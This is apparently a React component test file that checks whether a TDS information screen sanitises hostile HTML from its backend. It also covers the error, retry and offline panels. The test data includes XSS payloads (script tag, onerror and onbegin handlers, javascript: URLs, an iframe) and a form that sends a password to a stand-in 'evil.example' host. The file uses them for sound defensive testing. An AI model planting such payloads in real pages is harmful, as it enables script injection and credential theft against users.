import { describe, expect, it, vi } from 'vitest';
import { fireEvent, render, screen, waitFor } from '@testing-library/react';
import { demoSessionPerTest } from '../testing/demo_session';
import { connectivity } from '../platform/connectivity';
import { urlLauncher } from '../platform/url_launcher';
import { TDS_INFO_PATH, TDSInfoScreen } from './tds_info';

const session = demoSessionPerTest();

/** A reply meant to run script in the app and take its page over. */
const HOSTILE = [
  '<p id="kept">Deduct TDS <b>on interest</b>.</p>',
  '<script>window.__tdsScriptRan = true</script>',
  '<img src="x" onerror="window.__tdsScriptRan = true">',
  '<a id="js" href="javascript:window.__tdsScriptRan = true">tap</a>',
  '<a id="web" href="https://www.qdrfinance.example.in/tds">web</a>',
  '<iframe src="javascript:parent.__tdsScriptRan = true"></iframe>',
  '<form action="https://evil.example/steal"><input name="password"></form>',
  '<div style="position:fixed;inset:0">cover</div>',
  '<svg><animate onbegin="window.__tdsScriptRan = true" attributeName="x" dur="1s"></animate></svg>',
].join('');

/**
 * The hostile snippets set this flag on window if any of them runs; it stays undefined otherwise.
 */
declare global {
  interface Window {
    __tdsScriptRan?: boolean;
  }
}

describe('TDSInfoScreen', () => {
  it('shows the HTML with nothing that could run, and opens only web, telephone and mail links', async () => {
    await session.backend.override(TDS_INFO_PATH, { status_code: 0, data: HOSTILE });
    // Stands in for the real launcher, so a tap opens nothing and its calls can be compared.
    const launch = vi.spyOn(urlLauncher, 'launch').mockResolvedValue(true);
    render(<TDSInfoScreen />);
    const html = await screen.findByTestId('tds-html');
    expect(html.querySelector('#kept')?.textContent).toBe('Deduct TDS on interest.');
    expect(html.querySelector('script, iframe, form, input, [style]')).toBeNull();
    // Checks every remaining element for attributes starting with "on", so handlers the reply does
    // not try by name would be caught too.
    for (const element of html.querySelectorAll('*')) {
      for (const attribute of element.getAttributeNames()) expect(attribute).not.toMatch(/^on/i);
    }
    // The link itself must survive, as the click below needs it; only its href has to be gone.
    expect(html.querySelector('#js')?.getAttribute('href') ?? null).toBeNull();
    fireEvent.click(html.querySelector('#js')!);
    fireEvent.click(html.querySelector('#web')!);
    // Comparing the whole call list also proves that the tap on the script link launched nothing.
    expect(launch.mock.calls).toEqual([['https://www.qdrfinance.example.in/tds']]);
    expect(window.__tdsScriptRan).toBeUndefined();
  });

  it.each([
    ['an empty text', { status_code: 0, data: '' }, 'Something went wrong, please try again'],
    ['no "data"', { status_code: 0 }, 'Something went wrong, please try again'],
    [
      'an object as "data"',
      { status_code: 0, data: { html: '<p>x</p>' } },
      'Something went wrong, please try again',
    ],
  ])('a reply with %s shows the error panel, whose RETRY loads again', async (_name, reply, text) => {
    await session.backend.override(TDS_INFO_PATH, reply);
    render(<TDSInfoScreen />);
    expect(await screen.findByText(text)).toBeInTheDocument();
    // Drops the override, so RETRY gets the backend's normal reply and the HTML can appear.
    await session.backend.reset();
    fireEvent.click(screen.getByRole('button', { name: 'RETRY' }));
    await waitFor(() => expect(screen.getByTestId('tds-html')).toBeInTheDocument());
  });

  it.each([
    ['a server failure', 'http500', 'Something went wrong, please try again'],
    ['no connection', 'offline', 'Check your internet connection and retry.'],
  ])('%s shows its panel instead of a spinner for ever', async (_name, fault, text) => {
    // Being offline is simulated at the connectivity check, the server failure at the backend;
    // each leads to a different panel.
    if (fault === 'offline') vi.spyOn(connectivity, 'getConnectionType').mockResolvedValue('none');
    else await session.backend.fault(TDS_INFO_PATH, 'http500');
    render(<TDSInfoScreen />);
    expect(await screen.findByText(text)).toBeInTheDocument();
  });
});
